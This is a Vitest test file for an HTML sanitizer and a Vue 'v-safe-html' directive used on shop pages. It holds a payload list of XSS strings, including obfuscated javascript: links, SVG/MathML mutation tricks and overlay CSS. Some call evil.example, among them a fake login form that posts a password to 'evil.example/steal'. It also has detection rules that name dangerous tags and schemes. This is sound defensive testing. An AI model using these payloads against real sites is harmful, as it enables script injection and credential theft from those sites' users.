// @vitest-environment jsdom
import { describe, expect, it, vi } from 'vitest'
import { defineComponent, h, withDirectives } from 'vue'
import { mount } from '@vue/test-utils'
import { loadSanitizer, sanitizeHtml, vSafeHtml } from './html'

// Payloads that try to run code, leave the page or lay something over it.
const PAYLOADS: [string, string][] = [
  ['script tag', '<p>a</p><script>window.__hit = 1</script>'],
  ['script with src', '<script src="https://evil.example/x.js"></script>'],
  ['script split by a nested tag', '<scr<script>ipt>alert(1)</scr</script>ipt>'],
  ['uppercase script', '<SCRIPT>alert(1)</SCRIPT>'],
  ['img onerror', '<img src="x" onerror="alert(1)">'],
  ['event handler with odd spacing', '<img src=x/onerror=alert(1)>'],
  ['body onload', '<body onload="alert(1)">x</body>'],
  ['div onmouseover', '<div onmouseover="alert(1)" ONCLICK="alert(2)">hover</div>'],
  ['details ontoggle', '<details open ontoggle="alert(1)"><summary>x</summary></details>'],
  ['javascript link', '<a href="javascript:alert(1)">x</a>'],
  ['javascript link, mixed case', '<a href="JaVaScRiPt:alert(1)">x</a>'],
  ['javascript link, leading space and tab', '<a href=" \tjavascript:alert(1)">x</a>'],
  ['javascript link, tab inside the scheme', '<a href="java\tscript:alert(1)">x</a>'],
  ['javascript link, newline inside the scheme', '<a href="java\nscript:alert(1)">x</a>'],
  ['javascript link, decimal entities', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>'],
  ['javascript link, hex entities without semicolons', '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(1)">x</a>'],
  ['javascript link, named colon entity', '<a href="javascript&colon;alert(1)">x</a>'],
  ['javascript link, control character in front', '<a href="\u0001javascript:alert(1)">x</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['data link to HTML', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['data link to an SVG picture', '<a href="data:image/svg+xml,<svg onload=alert(1)>">x</a>'],
  ['data address as a picture of HTML', '<img src="data:text/html,<script>alert(1)</script>">'],
  ['data address of HTML, encoded, as a picture', '<img src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">'],
  ['svg onload', '<svg onload="alert(1)"><circle r="5"/></svg>'],
  ['svg script', '<svg><script>alert(1)</script></svg>'],
  ['svg animate of href', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text y="20">x</text></a></svg>'],
  ['svg use of an outside document', '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)>#x"/></svg>'],
  ['mathml link', '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>'],
  ['mathml mglyph namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['comment mutation', '<!--<img src="--><img src=x onerror=alert(1)//">'],
  ['template content', '<template><img src=x onerror=alert(1)></template>'],
  ['iframe', '<iframe src="https://evil.example/"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['frameset', '<frameset><frame src="javascript:alert(1)"></frameset>'],
  ['object and embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">'],
  ['form that posts elsewhere', '<form action="https://evil.example/steal" method="post"><input name="pwd"><button>登录</button></form>'],
  ['button formaction', '<button formaction="javascript:alert(1)">x</button>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['base href', '<base href="https://evil.example/">'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['style sheet', '<style>body{display:none}.kit-page{position:fixed}</style><p>x</p>'],
  ['style with fixed position', '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff">登录已失效</div>'],
  ['style with absolute position', '<div style="position: absolute; inset: 0">x</div>'],
  ['style with a picture url', '<div style="background-image:url(javascript:alert(1))">x</div>'],
  ['style with an escaped position', '<div style="posi\\74ion:fixed">x</div>'],
  ['style with expression', '<div style="width: expression(alert(1))">x</div>'],
  ['style with transform over the page', '<div style="transform: translateY(-500px)">x</div>'],
  ['style with a negative margin', '<div style="margin-top:-2000px">x</div>'],
  ['style with a computed negative margin', '<div style="margin: calc(0px - 900px) 0 0">x</div>'],
  ['dom clobbering', '<img name="cookie"><form id="location"></form><a id="__proto__">x</a>'],
  ['srcset to a script', '<img srcset="javascript:alert(1) 1x">'],
  ['input with autofocus', '<input autofocus onfocus="alert(1)">'],
  ['video poster and source', '<video poster="javascript:alert(1)"><source src="javascript:alert(1)"></video>'],
  ['target opening a new window', '<a href="https://evil.example/" target="_top">x</a>'],
]

const SCRIPT_SCHEME = /^(?:javascript|vbscript|livescript|data):/i

function squeeze(v: string): string {
  // the browser ignores spaces and control characters in front of and inside a scheme
  // eslint-disable-next-line no-control-regex
  return v.replace(/[\u0000-\u0020]/g, '')
}

const OVERLAY_PROPERTIES = ['position', 'inset', 'top', 'right', 'bottom', 'left', 'z-index', 'transform', 'translate']

function styleHazard(style: string): boolean {
  return style.split(';').some((declaration) => {
    const [property = '', value = ''] = declaration.split(':').map((x) => x.trim().toLowerCase())
    return OVERLAY_PROPERTIES.includes(property) || /url\(|expression|\\|(^|\s)-\d|calc/.test(value)
  })
}

/** Everything that could act in the cleaned markup, as the browser would build it. */
function hazards(root: ParentNode): string[] {
  const found: string[] = []
  const refused = 'script,iframe,frame,frameset,object,embed,form,input,button,select,textarea,meta,base,link,style,svg,math,template,noscript,video,audio,source'
  for (const el of root.querySelectorAll(refused)) found.push(`<${el.tagName.toLowerCase()}>`)
  for (const el of root.querySelectorAll('*')) {
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      const value = squeeze(attr.value)
      if (name.startsWith('on')) found.push(`${name}=`)
      if (['id', 'name', 'target', 'srcset', 'formaction', 'action', 'xlink:href', 'srcdoc', 'poster'].includes(name)) found.push(`${name}=`)
      if (['href', 'src'].includes(name) && SCRIPT_SCHEME.test(value)) {
        const picture = name === 'src' && el.tagName === 'IMG' && /^data:image\//i.test(value)
        if (!picture) found.push(`${name}=${attr.value.slice(0, 30)}`)
      }
      if (name === 'style' && styleHazard(attr.value)) found.push(`style=${attr.value}`)
    }
  }
  return found
}

function parse(html: string): Document {
  return new DOMParser().parseFromString(`<!doctype html><body>${html}</body>`, 'text/html')
}

describe('the sanitizer', () => {
  it.each(PAYLOADS)('%s: nothing that acts survives, as text or as nodes', async (_name, payload) => {
    const s = await loadSanitizer()
    const text = s.html(payload)
    expect(hazards(parse(text).body)).toEqual([])
    const holder = document.createElement('div')
    holder.append(s.fragment(payload))
    expect(hazards(holder)).toEqual([])
    // cleaning the cleaned text changes nothing: no mutation is left to trigger
    expect(s.html(text)).toBe(text)
  })

  it('runs nothing while cleaning or when the result is put into the page', async () => {
    const w = window as unknown as { __hit?: number }
    delete w.__hit
    const s = await loadSanitizer()
    const holder = document.createElement('div')
    document.body.append(holder)
    for (const [, payload] of PAYLOADS) holder.append(s.fragment(payload.replace(/alert\(\d\)/g, 'window.__hit=1')))
    await new Promise((r) => setTimeout(r, 20))
    expect(w.__hit).toBeUndefined()
    holder.remove()
  })

  it('keeps what a shop text needs: paragraphs, tables, pictures, links and plain styles', async () => {
    const dirty = [
      '<h3 style="text-align:center;color:#F10101">新品上市</h3>',
      '<p style="font-size:14px;line-height:1.8;margin:10px 0;position:fixed">正文<strong>加粗</strong><font color="#ff6600">提示</font></p>',
      '<img src="https://cdn.example.com/a.jpg" data-flag="1" alt="细节" width="100%">',
      '<img src="data:image/png;base64,iVBORw0KGgo=">',
      '<a href="https://m.example.com/help" data-appid="wx123">帮助</a>',
      '<a href="/pages/mall/detail?id=5">商品</a>',
      '<table border="1"><tr><td colspan="2" style="border:1px solid #eee;padding:4px">规格</td></tr></table>',
    ].join('')
    const doc = parse(await sanitizeHtml(dirty))
    expect(doc.querySelector('h3')?.getAttribute('style')).toMatch(/text-align: center; color: (#f10101|rgb\(241, 1, 1\))/i)
    const p = doc.querySelector('p')!
    expect(p.textContent).toBe('正文加粗提示')
    expect(p.getAttribute('style')).toContain('font-size: 14px')
    expect(p.getAttribute('style')).not.toContain('position')
    expect(doc.querySelector('font')?.getAttribute('color')).toBe('#ff6600')
    const [photo, inline] = Array.from(doc.querySelectorAll('img'))
    expect(photo.getAttribute('src')).toBe('https://cdn.example.com/a.jpg')
    expect(photo.getAttribute('data-flag')).toBe('1')
    expect(inline.getAttribute('src')).toMatch(/^data:image\/png/)
    const [help, product] = Array.from(doc.querySelectorAll('a'))
    expect(help.getAttribute('href')).toBe('https://m.example.com/help')
    expect(help.getAttribute('data-appid')).toBe('wx123')
    expect(product.getAttribute('href')).toBe('/pages/mall/detail?id=5')
    expect(doc.querySelector('td')?.getAttribute('colspan')).toBe('2')
    expect(doc.querySelector('td')?.getAttribute('style')).toContain('padding')
  })

  it.each([
    ['nothing', undefined],
    ['an empty text', ''],
    ['blanks', '  \n '],
    ['a record', { html: '<p>x</p>' }],
  ])('%s gives an empty text', async (_case, value) => {
    expect(await sanitizeHtml(value)).toBe('')
  })
})

describe('v-safe-html', () => {
  function host(directive: typeof vSafeHtml) {
    return defineComponent({
      props: { html: { type: String, default: '' } },
      setup: (props) => () => withDirectives(h('div', { class: 'box' }), [[directive, props.html]]),
    })
  }

  it('shows the cleaned markup and follows changes; an empty value empties it', async () => {
    await loadSanitizer()
    const w = mount(host(vSafeHtml), { props: { html: '<p onclick="x()">甲</p><script>1</script>' } })
    expect(w.find('.box').element.innerHTML).toBe('<p>甲</p>')
    await w.setProps({ html: '<b>乙</b>' })
    expect(w.find('.box').element.innerHTML).toBe('<b>乙</b>')
    await w.setProps({ html: '' })
    expect(w.find('.box').element.childNodes).toHaveLength(0)
  })

  it('before the sanitizer has loaded nothing shows; a text emptied meanwhile stays empty', async () => {
    vi.resetModules()
    const fresh = await import('./html')
    const w = mount(host(fresh.vSafeHtml), { props: { html: '<p>旧</p>' } })
    expect(w.find('.box').element.childNodes).toHaveLength(0)
    await w.setProps({ html: '' })
    await fresh.loadSanitizer()
    await new Promise((r) => setTimeout(r, 0))
    expect(w.find('.box').element.childNodes).toHaveLength(0)
  })
})
